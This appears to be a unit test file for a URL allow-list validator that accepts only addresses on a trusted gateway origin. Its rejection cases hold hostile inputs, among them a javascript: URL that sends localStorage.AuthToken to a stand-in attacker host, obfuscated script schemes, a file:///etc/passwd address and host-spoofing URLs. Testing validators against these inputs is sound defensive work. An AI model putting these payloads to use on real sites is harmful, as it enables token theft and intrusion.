import { acceptedAddress, ANY_ORIGIN, originOf } from './addresses';

const HOST = 'https://gw.example/gateway/';
const GATEWAY = ['https://gw.example'];

describe('the address rule', () => {
  test.each([
    ['script naming the host', `javascript:fetch('//evil.example?'+localStorage.AuthToken)//${HOST}`],
    ['script in capitals', `JAVASCRIPT:alert(1)//${HOST}`],
    ['script behind a blank, a tab and a control character', ` \t\u0001javascript:alert(1)//${HOST}`],
    ['script with a newline inside its scheme', `java\nscript:alert(1)//${HOST}`],
    ['a data address naming the host', `data:text/html;base64,PHNjcmlwdD4=#${HOST}`],
    ['a blob address', 'blob:https://gw.example/5c1f'],
    ['a file address', 'file:///etc/passwd'],
    ['an address without a scheme', '//evil.example/gateway/'],
    ['a path', '/gateway/getdoc/a.pdf'],
    ['the host as a user name', 'https://gw.example@evil.example/gateway/'],
    ['a user name and password on the host', 'https://u:p@gw.example/gateway/'],
    ['another host', 'https://evil.example/gateway/'],
    ['a host that begins like it', 'https://gw.example.evil.example/gateway/'],
    ['plain http on an https host', 'http://gw.example/gateway/'],
    ['no text at all', undefined],
    ['not a text', 42],
  ])('%s is refused on the host', (_label, address) => {
    expect(acceptedAddress(address, GATEWAY)).toBeNull();
  });

  test.each([
    ['an address on the host', `${HOST}getdoc/a.pdf?session_cookie=x`, `${HOST}getdoc/a.pdf?session_cookie=x`],
    ['the host in capitals, written out as parsed', 'HTTPS://GW.EXAMPLE/gateway/a.pdf', `${HOST}a.pdf`],
    ['blanks around it, dropped', `  ${HOST}a.pdf `, `${HOST}a.pdf`],
    ['a blank in the path, escaped', `${HOST}a b.pdf`, `${HOST}a%20b.pdf`],
  ])('%s is taken', (_label, address, expected) => {
    expect(acceptedAddress(address, GATEWAY)).toBe(expected);
  });

  test('any origin takes web addresses only', () => {
    expect(acceptedAddress('http://pages.example/calc', ANY_ORIGIN)).toBe('http://pages.example/calc');
    expect(acceptedAddress('javascript:alert(1)//http://pages.example/', ANY_ORIGIN)).toBeNull();
    expect(acceptedAddress('mailto:a@b.example', ANY_ORIGIN)).toBeNull();
  });

  test('the origin of a base address', () => {
    expect(originOf('http://127.0.0.1:8765/gateway/')).toBe('http://127.0.0.1:8765');
    expect(originOf('')).toBeNull();
    expect(originOf('javascript:x')).toBeNull();
  });
});
